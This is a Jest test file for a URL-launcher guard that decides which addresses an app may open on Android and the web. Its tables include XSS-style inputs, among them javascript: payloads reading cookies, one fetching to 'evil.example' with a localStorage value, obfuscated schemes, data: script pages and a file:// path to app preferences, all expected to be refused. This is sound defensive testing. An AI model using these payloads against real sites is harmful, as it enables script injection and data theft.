/*
 * Checks which addresses may be handed to the platform's URL opener. One table asks about each
 * address for Android and for the web, a second covers the narrower question of web pages, and the
 * last cases cover reading the scheme and the error thrown on refusal.
 */
import {
  assertLaunchable,
  isLaunchableAddress,
  isWebPageAddress,
  RefusedAddressError,
  schemeOf,
} from '@/ports/launchable_address';

describe('addresses the URL launcher opens', () => {
  // Web addresses need "//" and a host, so "https:evil.example" is refused although a browser
  // would complete it. A market address needs the store app and so passes on Android only. Blanks,
  // tabs and control characters must not hide a scheme, because browsers drop them before reading
  // it.
  it.each([
    // address, android, web
    ['https://partner.example/offer/1?uid=U&GAID=x', true, true],
    ['HTTP://127.0.0.1:8787/partners/torox/offer/1', true, true],
    ['https://play.google.com/store/apps/details?id=com.kovra.app', true, true],
    ['mailto:support@kovra.in?subject=Help', true, true],
    ['market://details?id=com.ludo.star', true, false],
    ['javascript:alert(document.cookie)', false, false],
    ['JavaScript:fetch("//evil.example/"+localStorage.getItem("x"))', false, false],
    ['  javascript:alert(1)', false, false],
    ['java\tscript:alert(1)', false, false],
    ['\u0001javascript:alert(1)', false, false],
    ['data:text/html,<script>alert(1)</script>', false, false],
    ['file:///data/data/com.kovra.app/shared_prefs/x.xml', false, false],
    ['intent://scan/#Intent;scheme=zxing;package=com.example;end', false, false],
    ['vbscript:msgbox(1)', false, false],
    ['blob:https://x.example/1', false, false],
    ['about:blank', false, false],
    ['https:///no-host', false, false],
    ['https:evil.example', false, false],
    ['//evil.example/x', false, false],
    ['/offer', false, false],
    ['N/A', false, false],
    ['', false, false],
  ])('%j: Android %p, web %p', (address, android, web) => {
    expect(isLaunchableAddress(address, 'android')).toBe(android);
    expect(isLaunchableAddress(address, 'web')).toBe(web);
  });

  // Being launchable is not enough here: mailto and market addresses can open outside the app but
  // are not web pages.
  it.each([
    ['https://x.example/', true],
    ['http://x.example', true],
    ['mailto:a@b.in', false],
    ['market://details?id=a', false],
    ['javascript:alert(1)', false],
  ])('%j is a web page address: %p', (address, expected) => {
    expect(isWebPageAddress(address)).toBe(expected);
  });

  it('reads the scheme as a browser does, ignoring blanks, tabs and line breaks', () => {
    // The leading blanks and the inner line break are dropped and the rest is lower-cased, giving
    // "javascript". Text without a colon has no scheme.
    expect(schemeOf(' \n JaVa\nScRipt:alert(1)')).toBe('javascript');
    expect(schemeOf('no scheme here')).toBeUndefined();
  });

  it('refuses with a typed failure naming the scheme', () => {
    expect(() => assertLaunchable('data:text/html,x', 'web')).toThrow(RefusedAddressError);
    // toThrow takes one expectation at a time, so a second call checks that the message quotes the
    // scheme.
    expect(() => assertLaunchable('data:text/html,x', 'web')).toThrow('"data"');
    expect(() => assertLaunchable('https://x.example/', 'web')).not.toThrow();
  });
});
